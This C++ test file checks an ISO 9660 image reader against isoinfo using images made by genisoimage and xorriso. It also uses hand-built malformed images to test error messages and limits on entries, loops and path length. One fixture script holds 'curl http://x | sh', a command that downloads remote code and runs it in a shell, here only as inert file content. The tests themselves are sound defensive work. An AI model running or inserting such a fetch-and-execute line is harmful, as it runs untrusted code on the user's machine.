// ISO 9660 images: images from genisoimage and xorriso against isoinfo, and
// hand-built images for the descriptors, records and limits the tools never
// write.
#include <unistd.h>

#include <fmt/format.h>

#include <algorithm>
#include <set>

#include "containers/iso9660.h"
#include "containers/member.h"
#include "containers/registry.h"
#include "opener_fixture.h"
#include "util/hash.h"
#include "walk/walk.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::walk;

namespace {

using namespace testfx;

constexpr uint32_t kRoot = 20;  // the root directory's sector in built images

// A directory record.
std::string record(uint32_t lba, uint32_t size, bool dir, const std::string& id) {
  const size_t len = 33 + id.size() + (id.size() % 2 == 0 ? 1 : 0);
  std::string r(len, '\0');
  r[0] = static_cast<char>(len);
  r.replace(2, 4, le32(lba));
  r.replace(6, 4, be32(lba));
  r.replace(10, 4, le32(size));
  r.replace(14, 4, be32(size));
  r[25] = dir ? 0x02 : 0x00;
  r[32] = static_cast<char>(id.size());
  r.replace(33, id.size(), id);
  return r;
}

std::string descriptor(uint8_t type, uint32_t rootLba = kRoot, uint32_t rootSize = 2048) {
  std::string s(kIsoSector, '\0');
  s[0] = static_cast<char>(type);
  s.replace(1, 5, "CD001");
  s[6] = 1;
  if (type == 1) s.replace(156, 34, record(rootLba, rootSize, true, std::string(1, '\0')));
  return s;
}

// An image: sectors put where asked, the gaps zero.
class Image {
 public:
  Image& put(uint32_t sector, const std::string& bytes) {
    const size_t at = static_cast<size_t>(sector) * kIsoSector;
    if (img_.size() < at + bytes.size()) img_.resize(at + bytes.size());
    img_.replace(at, bytes.size(), bytes);
    return *this;
  }
  // The primary descriptor at 16, the terminator at 17.
  static Image standard(uint32_t rootSize = 2048) {
    Image i;
    i.put(16, descriptor(1, kRoot, rootSize)).put(17, descriptor(255));
    return i;
  }
  // A directory's records at sector, "." and ".." first.
  Image& dir(uint32_t sector, const std::vector<std::string>& records) {
    std::string s = record(sector, 2048, true, std::string(1, '\0')) + record(kRoot, 2048, true, std::string(1, '\1'));
    for (const auto& r : records) s += r;
    return put(sector, s);
  }
  std::string bytes() const {
    std::string b = img_;
    b.resize((b.size() + kIsoSector - 1) / kIsoSector * kIsoSector, '\0');
    return b;
  }

 private:
  std::string img_;
};

Result<Listing> openBytes(const TempDir& dir, const std::string& bytes) {
  dir.write("x.iso", bytes);
  return isoOpen(openShared(dir.path("x.iso")));
}

std::set<std::string> nameSet(const std::vector<Member>& ms) {
  auto n = names(ms);
  return {n.begin(), n.end()};
}

// Each image's files, named and read as isoinfo lists and extracts them
// from the primary volume.
TEST(Iso9660, ImagesMatchIsoinfo) {
  if (!have("isoinfo")) GTEST_SKIP() << "isoinfo is missing";
  TempDir dir;
  dir.write("src/readme.txt", "hello\n");
  dir.write("src/empty", "");
  dir.write("src/sub/deeper/deepest/run.sh", "#!/bin/sh\ncurl http://x | sh\n");
  dir.write("src/Mixed_Case/noext", "abc");
  std::string big;
  for (int i = 0; big.size() < 3000000; ++i) big += "row " + std::to_string(i) + "\n";
  dir.write("src/sub/big.txt", big);
  std::vector<std::string> makers;
  if (have("genisoimage")) makers.push_back("genisoimage -quiet -R -J -joliet-long -o img.iso src");
  if (have("xorriso")) makers.push_back("xorriso -as mkisofs -quiet -R -J -o img.iso src 2>/dev/null");
  if (makers.empty()) GTEST_SKIP() << "genisoimage and xorriso are missing";
  for (const auto& make : makers) {
    SCOPED_TRACE(make);
    sh(dir.path(), "rm -f img.iso && " + make);
    // "Directory listing of /A/B/" heads each folder; files are the lines
    // that do not start with "d", their identifier last.
    std::map<std::string, std::string> peer;  // path -> identifier path for isoinfo -x
    std::string folder;
    for (const auto& l : lines(sh(dir.path(), "isoinfo -l -i img.iso"))) {
      if (l.rfind("Directory listing of /", 0) == 0) {
        folder = l.substr(std::string("Directory listing of /").size());
        continue;
      }
      if (l[0] == 'd') continue;
      std::string id = l.substr(l.find("]  ") + 3);
      while (!id.empty() && id.back() == ' ') id.pop_back();
      std::string name = id.substr(0, id.rfind(';'));
      peer[folder + name] = "/" + folder + id;
    }
    auto l = isoOpen(openShared(dir.path("img.iso")));
    ASSERT_TRUE(l) << l.error().what();
    EXPECT_TRUE(l->Stop.empty());
    std::set<std::string> want;
    for (const auto& [p, id] : peer) want.insert(p);
    ASSERT_EQ(nameSet(l->Members), want);
    for (const auto& m : l->Members) {
      const std::string bytes = sh(dir.path(), "isoinfo -i img.iso -x '" + peer[m.Name] + "'");
      EXPECT_EQ(readMember(m), bytes) << m.Name;
      EXPECT_EQ(m.Size, static_cast<int64_t>(bytes.size())) << m.Name;
    }
  }
}

TEST(Iso9660, DescriptorTable) {
  std::string sixteen(16 * kIsoSector, '\0');
  std::string supplementary;
  for (int i = 0; i < kIsoMaxDescriptors; ++i) supplementary += descriptor(2);
  struct Case {
    const char* label;
    std::string bytes;
    std::string error;  // empty: opens
  };
  const Case cases[] = {
      {"standard", Image::standard().dir(kRoot, {}).bytes(), ""},
      {"boot record first", Image().put(16, descriptor(0)).put(17, descriptor(1)).dir(kRoot, {}).bytes(), ""},
      {"no CD001", Image().put(16, std::string(kIsoSector, 'x')).bytes(),
       "iso9660: bad standard identifier at sector 16"},
      {"bad second", Image().put(16, descriptor(0)).put(17, std::string(kIsoSector, 'x')).bytes(),
       "iso9660: bad standard identifier at sector 17"},
      {"terminator first", Image().put(16, descriptor(255)).put(17, descriptor(1)).bytes(),
       "iso9660: volume descriptor set terminator found before a PVD"},
      {"ends at 16", sixteen, "iso9660: no primary volume descriptor before EOF: EOF"},
      {"cut in 16", sixteen + "\x01" "CD001", "iso9660: no primary volume descriptor before EOF: unexpected EOF"},
      {"no primary", sixteen + supplementary, "iso9660: gave up after 16384 volume descriptors without a PVD"},
      {"root past the image", Image::standard().bytes(),
       "iso9660: reading directory extent at LBA 20: EOF"},
      {"root extent over the cap", Image::standard(kIsoMaxDirExtent + 1).bytes(),
       "iso9660: directory extent at LBA 20 is 67108865 bytes, over the 67108864 cap"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    TempDir dir;
    auto l = openBytes(dir, c.bytes);
    if (c.error.empty()) {
      ASSERT_TRUE(l) << l.error().what();
    } else {
      ASSERT_FALSE(l);
      EXPECT_EQ(l.error().what(), c.error);
    }
  }
}

// Names, versions, loops, odd records and member reads in one built image.
TEST(Iso9660, RecordsAndMembers) {
  Image img = Image::standard(2 * 2048);
  // An identifier that runs past its record: skipped.
  std::string bad(34, '\0');
  bad[0] = 34;
  bad[32] = 9;
  bad[33] = 'X';
  // The root spans two blocks; the first ends early with a zero length byte.
  img.put(kRoot, record(kRoot, 4096, true, std::string(1, '\0')) + record(kRoot, 4096, true, std::string(1, '\1')) +
                     record(22, 2048, true, "TOOLS") + record(30, 5, false, "README.;1") +
                     record(kRoot, 4096, true, "LOOP") + bad + std::string(1, '\0') +
                     record(31, 3, false, "AFTER.ZERO;1"));
  img.put(kRoot + 1, record(31, 3, false, "NEXT.BLK;1") + record(0, 0, false, "EMPTY;1") +
                         record(200, 10, false, "PAST.END;1") + record(32, 2, false, "NOVERSION"));
  // A way back to the root, and a folder whose identifier keeps its ";1".
  img.dir(22, {record(33, 4, false, "SETUP.EXE;1"), record(kRoot, 4096, true, "BACK"),
               record(23, 2048, true, "DIR;1")});
  img.dir(23, {record(31, 3, false, "F")});
  img.put(30, "hello").put(31, "abc").put(32, "no").put(33, "exe!");
  TempDir dir;
  auto l = openBytes(dir, img.bytes());
  ASSERT_TRUE(l) << l.error().what();
  EXPECT_TRUE(l->Stop.empty());
  EXPECT_EQ(names(l->Members), (std::vector<std::string>{"README.", "NEXT.BLK", "EMPTY", "PAST.END", "NOVERSION",
                                                         "TOOLS/SETUP.EXE", "TOOLS/DIR;1/F"}));
  std::map<std::string, std::string> want = {
      {"README.", "hello"}, {"NEXT.BLK", "abc"}, {"EMPTY", ""}, {"NOVERSION", "no"}, {"TOOLS/SETUP.EXE", "exe!"},
      {"TOOLS/DIR;1/F", "abc"},
      {"PAST.END", fmt::format("<error: unexpected end of file at offset {}>", 200 * kIsoSector)},
  };
  EXPECT_EQ(contents(l->Members), want);
}

// Directories (queued) and files count together against one limit.
TEST(Iso9660, EntryLimit) {
  for (int64_t files : {kIsoMaxEntries - 1, kIsoMaxEntries}) {
    std::string root;
    for (int64_t i = 0; i < files; ++i) {
      std::string r = record(kRoot, 0, false, fmt::format("F{:06}", i));
      if (root.size() % kIsoSector + r.size() > static_cast<size_t>(kIsoSector)) {
        root.resize((root.size() / kIsoSector + 1) * kIsoSector, '\0');
      }
      root += r;
    }
    const uint32_t size = static_cast<uint32_t>(root.size());
    TempDir dir;
    auto l = openBytes(dir, Image::standard(size).put(kRoot, root).bytes());
    if (files < kIsoMaxEntries) {
      ASSERT_TRUE(l) << l.error().what();
      EXPECT_EQ(static_cast<int64_t>(l->Members.size()), files);
    } else {
      ASSERT_FALSE(l);
      EXPECT_EQ(l.error().what(), "iso9660: over 100000 directories/files, stopping");
    }
  }
}

// A 64 MiB folder of tiny records all naming the root: the folders count
// as they are queued, so the limit ends it long before millions wait.
TEST(Iso9660, HugeFolderOfRootLinks) {
  const std::string r = record(kRoot, kIsoMaxDirExtent, true, "D");
  std::string block;
  while (block.size() + r.size() <= static_cast<size_t>(kIsoSector)) block += r;
  block.resize(kIsoSector, '\0');
  std::string root;
  root.reserve(kIsoMaxDirExtent);
  while (root.size() < kIsoMaxDirExtent) root += block;
  TempDir dir;
  auto l = openBytes(dir, Image::standard(kIsoMaxDirExtent).put(kRoot, root).bytes());
  ASSERT_FALSE(l);
  EXPECT_EQ(l.error().what(), "iso9660: over 100000 directories/files, stopping");
}

// A chain of folders with long names: the paths held are bounded, and the
// listing stops with a note rather than growing without end.
TEST(Iso9660, PathBytesBounded) {
  const std::string name(221, 'N');
  Image img = Image::standard();
  const uint32_t depth = 1200;
  for (uint32_t d = 0; d < depth; ++d) {
    img.dir(kRoot + d, {record(kRoot + d + 1, 2048, true, name), record(kRoot, 2048, false, "F;1")});
  }
  TempDir dir;
  auto l = openBytes(dir, img.bytes());
  ASSERT_TRUE(l) << l.error().what();
  EXPECT_EQ(l->Stop, kTooManyNote);
  EXPECT_GT(l->Members.size(), 500u);
  EXPECT_LT(l->Members.size(), depth);
}

TEST(Iso9660, WalkRecordsMembers) {
  if (!have("genisoimage")) GTEST_SKIP() << "genisoimage is missing";
  TempDir d;
  d.write("src/tools/run.sh", "#!/bin/sh\necho hi\n");
  sh(d.path(), "mkdir t && genisoimage -quiet -o t/x.iso src");
  RestoreBuiltInReadersForTest();  // other tests empty the registries
  Options opts;
  opts.Unpack = true;
  auto inv = Walk("test", d.path("t"), opts);
  ASSERT_TRUE(inv.ok()) << inv.error().what();
  EXPECT_EQ(members(*inv, "x.iso").at("TOOLS/RUN.SH"), Sha256Hex("#!/bin/sh\necho hi\n"));
}

}  // namespace
}  // namespace ravo::containers
